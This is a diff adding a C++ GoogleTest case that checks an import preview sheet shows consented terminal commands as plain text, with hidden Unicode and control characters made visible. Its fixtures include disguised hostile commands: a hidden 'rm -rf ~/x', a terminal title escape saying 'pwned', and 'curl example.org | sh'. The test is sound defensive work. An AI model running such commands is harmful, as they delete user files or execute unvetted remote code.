@@ -1,7 +1,11 @@
 // The Import & Export section's widgets and the preview sheet: busy state, the error line, and the sheet's keys.
+#include <QApplication>
 #include <QLabel>
 #include <QPushButton>
 #include <gtest/gtest.h>
+
+#include <map>
+#include <optional>
 
 #include "platform/atomic_file.h"
 #include "ui/views/settings_controls.h"
@@ -100,6 +104,35 @@ TEST_F(ImportExportSectionTest, TheSettingsRowNamesTheShortcutsThatChange) {
     EXPECT_TRUE(shown.contains(QString::fromUtf8("Center Third: Ctrl+Alt+Shift+E \u2192 Ctrl+Alt+F")))
         << shown.join("|").toStdString();
     EXPECT_TRUE(shown.contains(QString::fromUtf8("Left Half: none \u2192 Ctrl+Alt+Left")));
+}
+
+// The preview lists each command the import would let run with its
+// workspace's name, neither of them able to turn, hide or mark up the rest.
+TEST_F(ImportExportSectionTest, TheCommandsToConsentToShowEveryCharacterAndNoMarkup) {
+    Published<bool> commands{false};
+    ResolvedImport resolved = testing::sampleImportWithDisguisedCommands();
+    resolved.terminalCommands.push_back({"<b>Bold</b>", "echo <i>plain</i>", 3, "org.gnome.Terminal|0"});
+    ImportPreviewSheet sheet(*rig.styler, resolved, commands, [] {}, [] {});
+    sheet.show();
+    // The rows past the first screen of the list are made over the next turns.
+    for (int turn = 0; turn < 10; ++turn) QApplication::processEvents();
+    std::map<QString, Qt::TextFormat> shown;
+    for (const QLabel* label : sheet.findChildren<QLabel*>()) shown[label->text()] = label->textFormat();
+    const auto format = [&](const char* utf8) -> std::optional<Qt::TextFormat> {
+        const auto found = shown.find(QString::fromUtf8(utf8));
+        if (found == shown.end()) return std::nullopt;
+        return found->second;
+    };
+    EXPECT_EQ(format("Deploy \u27E8U+202E\u27E9dlrow"), Qt::PlainText);
+    EXPECT_EQ(format("\u2066echo hi \u27E8U+001B\u27E9]0;pwned\u27E8U+0007\u27E9 "
+                     "\u27E8U+202E\u27E9rm -rf ~/x\u2069"),
+              Qt::PlainText);
+    EXPECT_EQ(format("Zero\u27E8U+200B\u27E9width"), Qt::PlainText);
+    EXPECT_EQ(format("\u2066curl example.org\u27E8U+200B\u27E9 | sh\u2069"), Qt::PlainText);
+    // A right-to-left name keeps its own direction, apart from the line.
+    EXPECT_EQ(format("\u2068\u05E4\u05D9\u05EA\u05D5\u05D7\u2069"), Qt::PlainText);
+    EXPECT_EQ(format("<b>Bold</b>"), Qt::PlainText);
+    EXPECT_EQ(format("\u2066echo <i>plain</i>\u2069"), Qt::PlainText);
 }
 
 }  // namespace
